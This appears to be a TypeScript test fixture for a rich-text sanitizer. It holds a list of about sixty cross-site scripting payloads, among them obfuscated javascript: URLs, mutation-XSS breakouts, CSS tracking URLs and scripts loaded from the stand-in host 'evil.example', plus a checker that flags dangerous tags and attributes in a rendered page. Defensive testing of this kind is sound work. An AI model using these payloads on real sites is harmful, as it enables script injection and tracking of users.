// Hostile markup the rich-text display must defuse, and a check that finds
// anything dangerous left in a drawn DOM. Used by the unit tests (happy-dom)
// and by the browser check in e2e/ (real chromium parsing).

export const INJECTION_CASES: readonly (readonly [string, string])[] = [
  ['script tag', '<p>hi</p><script>window.__xss = (window.__xss || 0) + 1</script>'],
  ['script with src', '<script src="https://evil.example/x.js"></script>ok'],
  ['img onerror', '<img src=x onerror="window.__xss=(window.__xss||0)+1">'],
  ['img onerror without quotes', '<img src=/nope.png onerror=window.__xss=1>'],
  ['svg onload', '<svg onload="window.__xss=1"><circle r="5"></circle></svg>'],
  ['svg script', '<svg><script>window.__xss=1</script></svg>'],
  ['svg animate href', '<svg><a><animate attributeName="href" values="javascript:window.__xss=1"/><text y="20">x</text></a></svg>'],
  ['math mglyph mXSS', '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1">'],
  ['noscript mXSS', '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>"></noscript>'],
  ['form action', '<form action="javascript:window.__xss=1"><button>go</button></form>'],
  ['form with input', '<form><input name="q" value="x" onfocus="window.__xss=1" autofocus></form>'],
  ['button formaction', '<button formaction="javascript:window.__xss=1">b</button>'],
  ['iframe', '<iframe src="https://evil.example"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>'],
  ['object data', '<object data="javascript:window.__xss=1"></object>'],
  ['embed', '<embed src="data:text/html,<script>parent.__xss=1</script>">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=1">'],
  ['base href', '<base href="https://evil.example/"><a href="/x">x</a>'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['style tag', '<style>body{background:url("https://evil.example/track")}</style><p>t</p>'],
  ['javascript link', '<a href="javascript:window.__xss=1">tap</a>'],
  ['JavaScript mixed case', '<a href="JaVaScRiPt:window.__xss=1">tap</a>'],
  ['javascript with tab entity', '<a href="jav&#x09;ascript:window.__xss=1">tap</a>'],
  ['javascript with newline entity', '<a href="jav&#10;ascript:window.__xss=1">tap</a>'],
  ['javascript entity-encoded', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__xss=1">tap</a>'],
  ['javascript hex entities no semicolon', '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;window.__xss=1">tap</a>'],
  ['javascript leading whitespace', '<a href=" \n javascript:window.__xss=1">tap</a>'],
  ['javascript colon entity', '<a href="javascript&colon;window.__xss=1">tap</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">tap</a>'],
  ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3M9MTwvc2NyaXB0Pg==">tap</a>'],
  ['data image src', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['data svg src plain', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  ['protocol-relative src', '<img src="//evil.example/track.png">'],
  ['javascript video poster', '<video poster="javascript:window.__xss=1" src="/v.mp4"></video>'],
  ['javascript audio src', '<audio src="javascript:window.__xss=1"></audio>'],
  ['video source javascript', '<video><source src="javascript:window.__xss=1"></video>'],
  ['onclick on paragraph', '<p onclick="window.__xss=1">tap</p>'],
  ['onmouseover uppercase', '<div ONMOUSEOVER="window.__xss=1">x</div>'],
  ['details ontoggle', '<details open ontoggle="window.__xss=1"><summary>s</summary>x</details>'],
  ['video onerror', '<video src="/none.mp4" onerror="window.__xss=1"></video>'],
  ['style with url', '<p style="background-image:url(https://evil.example/t.png)">t</p>'],
  ['style with escaped url', '<p style="background:\\75 rl(https://evil.example/t.png)">t</p>'],
  ['style with comment-split url', '<p style="background:u/**/rl(https://evil.example/t.png)">t</p>'],
  ['style with expression', '<p style="width:expression(window.__xss=1)">t</p>'],
  ['style with image-set', '<p style="background:image-set(\'https://evil.example/t.png\' 1x)">t</p>'],
  ['style with import', '<p style="@import \'https://evil.example/x.css\'">t</p>'],
  ['srcset tracker', '<img src="/ok.png" srcset="https://evil.example/t.png 2x">'],
  ['xlink href', '<svg><a xlink:href="javascript:window.__xss=1"><text>x</text></a></svg>'],
  ['template', '<template><img src=x onerror=window.__xss=1></template>'],
  ['textarea breakout', '<textarea><img src=x onerror=window.__xss=1></textarea>'],
  ['title breakout', '<title><img src=x onerror=window.__xss=1></title>'],
  ['dom clobbering id', '<img id="app" name="body" src="/ok.png"><form id="test"></form>'],
  ['comment breakout', '<!--><img src=x onerror=window.__xss=1>-->'],
  ['nested quotes mXSS', '<a title="a\'><img src=x onerror=window.__xss=1>">t</a>'],
  ['select style mXSS', '<select><style><img src=x onerror=window.__xss=1></style></select>'],
  ['mention with hostile name', '<a href="/pages/contents/userinfo?uid=3" style="color:#1565c0">@&lt;img src=x onerror=window.__xss=1&gt;</a>'],
  ['emoji with hostile alt', '<img class="tImg" src="/static/app-plus/owo/img/paopao/E59388E59388_2x.png" alt="&quot; onerror=&quot;window.__xss=1">'],
]

const FORBIDDEN_TAGS = [
  'script', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'meta',
  'base', 'link', 'style', 'svg', 'math', 'template', 'noscript', 'title', 'applet', 'portal',
]

const URL_ATTRS = ['href', 'src', 'poster', 'action', 'formaction', 'xlink:href', 'srcset', 'data', 'background', 'srcdoc']

function urlAllowed(value: string, anchor: boolean): boolean {
  // eslint-disable-next-line no-control-regex
  const v = value.replace(/[\u0000-\u0020\u007f-\u00a0]/g, '')
  return /^https?:\/\/[^/\\]/i.test(v) || /^\/(?![/\\])/.test(v) || /^\.\.?\/(?![/\\])/.test(v) || (anchor && v.startsWith('#'))
}

/** Everything dangerous in a drawn DOM, as readable findings; empty when clean. */
export function findHazards(root: Element): string[] {
  const found: string[] = []
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.nodeName.toLowerCase()
    if (FORBIDDEN_TAGS.includes(tag)) found.push(`tag <${tag}>`)
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      if (name.startsWith('on')) found.push(`${tag} ${name}`)
      if (name === 'srcdoc' || name === 'srcset' || name === 'formaction' || name === 'action') found.push(`${tag} ${name}`)
      if (URL_ATTRS.includes(name) && !urlAllowed(attr.value, tag === 'a' && name === 'href')) found.push(`${tag} ${name}=${attr.value}`)
      if (name === 'style' && /url\(|image-set|expression|@import|\\/i.test(attr.value.replace(/\/\*[\s\S]*?\*\//g, ''))) found.push(`${tag} style=${attr.value}`)
      if (name === 'id' && !attr.value.startsWith('user-content-')) found.push(`${tag} id=${attr.value}`)
    }
    if (tag === 'a' && el.hasAttribute('href') && !/\bnoopener\b/.test(el.getAttribute('rel') || '')) found.push('a without rel noopener')
  }
  return found
}
